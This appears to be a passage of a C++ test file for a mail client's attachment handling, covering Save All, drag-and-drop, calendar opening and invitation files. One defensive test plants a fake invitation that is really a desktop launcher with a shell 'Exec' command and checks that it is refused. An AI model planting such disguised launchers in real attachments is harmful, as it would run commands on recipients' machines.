    AttachmentStrip strip(conversationMail(), message, false, Qt::AlignLeft, {}, opening);
    ASSERT_TRUE(strip.saveAllButton());
    EXPECT_EQ(strip.saveAllButton()->text(), u8("Save All"));

    // A folder that already holds a report: nothing there is overwritten.
    write(u8("report.pdf"), "kept");
    EXPECT_TRUE(runTask(strip.saveAllTo(dir.path())));
    const auto read = [&](const char *name) {
        QFile f(QDir(dir.path()).filePath(u8(name)));
        return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray("(missing)");
    };
    EXPECT_EQ(read("report.pdf"), QByteArray("kept"));
    EXPECT_EQ(read("report 2.pdf"), QByteArray("the report"));
    EXPECT_EQ(read("a.txt"), QByteArray("first notes"));
    EXPECT_EQ(read("a 2.txt"), QByteArray("second notes"));
    ASSERT_TRUE(store->notices().notice());
    EXPECT_TRUE(store->notices().notice()->text.contains(u8("3 attachments"))) << store->notices().notice()->text.toStdString();

    // One attachment: no Save All. A message the store can't fetch from
    // fails and says nothing was saved.
    const MailMessage single = makeMessage(u8("a/INBOX"), 50, u8("a"), 1, [](MailMessageFields &f) {
        f.attachments = {attachment(u8("only.pdf"), u8("application/pdf"))};
    });
    EXPECT_FALSE(AttachmentStrip(conversationMail(), single, false, Qt::AlignLeft).saveAllButton());
    MailMessage stranger = makeMessage(u8("a/INBOX"), 99, u8("a"), 1, [](MailMessageFields &f) {
        f.attachments = {attachment(u8("x.pdf"), u8("application/pdf")), attachment(u8("y.pdf"), u8("application/pdf"))};
    });
    QTemporaryDir other;
    EXPECT_FALSE(runTask(AttachmentStrip(conversationMail(), stranger, false, Qt::AlignLeft).saveAllTo(other.path())));

    // A drag offers the file but fetches it only when the drop asks.
    AttachmentDragData drag(conversationMail(), message->attachments.first(), message.id());
    EXPECT_TRUE(drag.hasFormat(u8("text/uri-list")));
    EXPECT_FALSE(drag.wasFetched());
    EXPECT_EQ(drag.suggestedName(), u8("report"));
    const QList<QUrl> urls = drag.urls();
    ASSERT_EQ(urls.size(), 1);
    EXPECT_TRUE(drag.wasFetched());
    QFile dropped(urls.first().toLocalFile());
    ASSERT_TRUE(dropped.open(QIODevice::ReadOnly));
    EXPECT_EQ(dropped.readAll(), QByteArray("the report"));
    MailAttachment notes = attachment(u8("notes.dat"), u8("text/plain"));
    EXPECT_EQ(AttachmentDragData(conversationMail(), notes, message.id()).suggestedName(), u8("notes.dat"));
}

TEST(CalendarOpening, EventsFileAndTheAppFallBackInTurn)
{
    QStringList log;
    bool eventShows = false, desktopTakes = false;
    CalendarOpening::Hooks hooks;
    hooks.openApp = [&] { log.append(u8("app")); };
    hooks.showEvent = [&](const QString &id) {
        log.append(u8("event ") + id);
        return eventShows;
    };
    hooks.open = [&](const QUrl &url) {
        log.append(u8("open ") + url.toString(QUrl::FullyEncoded));
        return desktopTakes;
    };

    struct Case {
        std::optional<QString> id;
        bool eventShows, desktopTakes;
        QStringList expected;
    };
    const Case cases[] = {
        {std::nullopt, false, false, {u8("app")}},
        {u8(""), false, true, {u8("app")}},
        {u8("A1 B2"), true, false, {u8("event A1 B2")}},
        {u8("A1 B2"), false, true, {u8("event A1 B2"), u8("open ical://ekevent/A1%20B2")}},
        {u8("A1 B2"), false, false, {u8("event A1 B2"), u8("open ical://ekevent/A1%20B2"), u8("app")}},
    };
    for (const Case &c : cases) {
        log.clear();
        eventShows = c.eventShows;
        desktopTakes = c.desktopTakes;
        CalendarOpening::showInCalendar(c.id, hooks);
        EXPECT_EQ(log, c.expected) << c.id.value_or(u8("(none)")).toStdString();
    }

    // A file goes to the calendar's own opener, else to the desktop as any attachment does.
    log.clear();
    desktopTakes = true;
    EXPECT_TRUE(CalendarOpening::openInCalendar(u8("/tmp/invite.ics"), nullptr, {}, hooks));
    EXPECT_EQ(log, QStringList{u8("open file:///tmp/invite.ics")});
    hooks.openFile = [&](const QUrl &file) { log.append(u8("calendar ") + file.fileName()); };
    log.clear();
    CalendarOpening::openInCalendar(u8("/tmp/invite.ics"), nullptr, {}, hooks);
    EXPECT_EQ(log, QStringList{u8("calendar invite.ics")});
}

TEST_F(AttachmentsTest, AnInvitationOpensOnlyAsACalendarFileOfItsOwnName)
{
    auto session = std::make_shared<BodySession>();
    store->sessions().put(u8("a"), session);
    const QList<MailMessage> messages = conversation(1, 1, [](int, MailMessageFields &f) {
        f.hasAttachments = true;
        f.attachments = {attachment(u8("invite.desktop"), u8("text/calendar; method=REQUEST"), 80)};
    });
    InvitationFileRow row(conversationMail(), messages.first(), messages.first()->attachments.first(), calendarOpening());
    const QString calendar = u8("BEGIN:VCALENDAR\r\nVERSION:2.0\r\nMETHOD:REQUEST\r\nBEGIN:VEVENT\r\n"
                                "UID:1@x\r\nSUMMARY:Board\r\nEND:VEVENT\r\nEND:VCALENDAR\r\n");
    const auto clickAndWait = [&] {
        store->notices().setLastError(std::nullopt);
        row.openButton()->click();
        return waitUntil([&] { return !opened.isEmpty() || store->notices().lastError().has_value(); });
    };
    const auto planted = [] {
        QStringList found;
        QDirIterator it(AppPaths::privateTemp(), QDir::Files | QDir::Hidden | QDir::System, QDirIterator::Subdirectories);
        while (it.hasNext())
            if (QFileInfo(it.next()).fileName().contains(u8("desktop")))
                found.append(it.filePath());
        return found;
    };

    // A launcher that calls itself an invitation is refused, and never lands under its name.
    session->attachmentData[u8("INBOX|1|2")] = "[Desktop Entry]\nType=Application\nExec=sh -c 'touch /tmp/owned'\n";
    ASSERT_TRUE(clickAndWait());
    EXPECT_TRUE(opened.isEmpty());
    EXPECT_TRUE(asked.isEmpty());
    EXPECT_EQ(planted(), QStringList());

    // A calendar opens as a calendar file named for what it is, in a private folder.
    session->attachmentData[u8("INBOX|1|2")] = calendar.toUtf8();
    ASSERT_TRUE(waitUntil([&] { return row.openButton()->isEnabled(); }));
    ASSERT_TRUE(clickAndWait());
    ASSERT_EQ(opened.size(), 1);
    const QString path = opened.first().toLocalFile();
    EXPECT_TRUE(QRegularExpression(u8("^[0-9a-f]{24}\\.ics$")).match(QFileInfo(path).fileName()).hasMatch()) << path.toStdString();
    EXPECT_TRUE(path.startsWith(AppPaths::privateTemp() + u8("/"))) << path.toStdString();
    QFile file(path);
    ASSERT_TRUE(file.open(QIODevice::ReadOnly));
    EXPECT_EQ(file.readAll(), calendar.toUtf8());
    struct stat info {};
    ASSERT_EQ(::lstat(QFile::encodeName(QFileInfo(path).path()).constData(), &info), 0);
    EXPECT_EQ(info.st_mode & 0777, 0700u);
    ASSERT_EQ(::lstat(QFile::encodeName(path).constData(), &info), 0);
    EXPECT_EQ(info.st_mode & 0777, 0600u);
    EXPECT_EQ(planted(), QStringList());
}

} // namespace
